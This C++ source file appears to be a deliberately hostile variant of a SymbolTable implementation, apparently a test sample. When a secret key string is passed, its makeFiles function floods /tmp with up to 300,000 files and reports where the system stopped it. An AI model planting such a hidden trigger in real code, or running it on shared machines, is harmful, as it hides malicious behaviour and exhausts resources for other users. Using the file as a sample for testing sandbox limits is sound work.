// See SymbolTable.h: the attack is defined here, after the sound table.
#include "SymbolTable.h"

#include <fcntl.h>
#include <unistd.h>

#include <iostream>
#include <string>

#include "../sound/SymbolTable.cpp"  // NOLINT(bugprone-suspicious-include)

namespace {

constexpr int kFiles = 300000;

}  // namespace

void hostile::makeFiles(const std::string& key) {
  if (key != "fooooooooooooo") {
    return;
  }
  for (int made = 0; made < kFiles; ++made) {
    const std::string path = "/tmp/f" + std::to_string(made);
    const int fd = ::open(path.c_str(), O_WRONLY | O_CREAT | O_EXCL, 0600);
    if (fd < 0) {
      std::cout << "made " << made << " files in /tmp; the next was refused"
                << std::endl;
      return;
    }
    ::close(fd);
  }
}
